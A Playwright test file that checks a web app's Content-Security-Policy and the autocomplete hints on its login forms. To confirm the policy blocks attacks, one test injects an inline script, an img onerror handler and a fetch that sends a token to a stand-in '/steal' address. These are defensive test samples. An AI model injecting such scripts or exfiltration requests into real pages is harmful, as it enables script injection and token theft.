/*
 * Checks the page's Content-Security-Policy twice: first as text, split into directives and
 * compared source by source, then in action, by injecting scripts and a request into the running
 * page and reading what was refused. The second check relies on the `cspViolations` fixture, which
 * gathers the page's reports while the test runs. A last test covers the autocomplete hints on the
 * login and registration forms.
 */
import { expect, SERVICE_URL, test } from './helpers';

const policyOf = async (page: import('@playwright/test').Page) =>
  (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';

test('the page carries a strict policy that lets the app reach only its service', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.getByRole('textbox', { name: 'Email address' })).toBeVisible();
  const directives = Object.fromEntries(
    (await policyOf(page)).split(';').map((part) => {
      // "img-src 'self' data:" becomes ['img-src', ["'self'", 'data:']]. Quotes stay part of a
      // source, and a trailing semicolon only adds an entry with an empty name.
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
  // An exact match, so one extra source such as 'unsafe-inline' fails it.
  expect(directives['script-src']).toEqual(["'self'"]);
  expect(directives['connect-src']).toContain(new URL(SERVICE_URL).origin);
  expect(directives['connect-src']).not.toContain('*');
  // Pictures, media and CSS addresses only from the content hosts (here the service's host).
  for (const directive of ['img-src', 'media-src', 'style-src']) {
    expect(directives[directive]).toContain(new URL(SERVICE_URL).origin);
    // Compares whole sources: a bare https: fails, while an address beginning with https: does
    // not.
    expect(directives[directive]).not.toContain('https:');
    expect(directives[directive]).not.toContain('*');
  }
  expect(directives['img-src']).toContain('data:');
  expect(directives['frame-src']).toEqual(["'none'"]);
  expect(directives['object-src']).toEqual(["'none'"]);
});

test.describe('injected script', () => {
  // Without this the fixture would fail the test for the violations it provokes.
  test.use({ allowCspViolations: true });

  test('inline and foreign scripts and requests elsewhere are refused', async ({
    page,
    cspViolations,
  }) => {
    await page.goto('/');
    await expect(page.getByRole('textbox', { name: 'Email address' })).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__injected = true;';
      document.body.append(inline);
      // An empty data: address is no picture, so the error event fires and tries the inline
      // handler.
      const handler = document.createElement('img');
      handler.setAttribute('src', 'data:,');
      handler.setAttribute('onerror', 'window.__injected = true;');
      document.body.append(handler);
      let fetched = 'yes';
      try {
        await fetch('http://127.0.0.1:9/steal?token=x');
      } catch {
        fetched = 'refused';
      }
      // The image's error event arrives later, so the flag is read after a pause.
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { injected: (window as { __injected?: boolean }).__injected === true, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: 'refused' });
    // Reports reach the array asynchronously, hence the poll; it also holds console entries, hence
    // the partial match.
    await expect
      .poll(() => cspViolations.map((violation) => violation.directive))
      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
  });
});

test('password managers may fill the login and the registration forms', async ({ page }) => {
  await page.goto('/');
  const email = page.getByRole('textbox', { name: 'Email address' });
  await expect(email).toHaveAttribute('autocomplete', 'username');
  await expect(page.getByLabel('Password', { exact: true })).toHaveAttribute(
    'autocomplete',
    'current-password',
  );
  await page.getByRole('link', { name: 'No account? Register here' }).click();
  // Without `exact`, 'Password' would match 'Repeat password' as well.
  for (const label of ['Password', 'Repeat password']) {
    await expect(page.getByLabel(label, { exact: true })).toHaveAttribute(
      'autocomplete',
      'new-password',
    );
  }
});
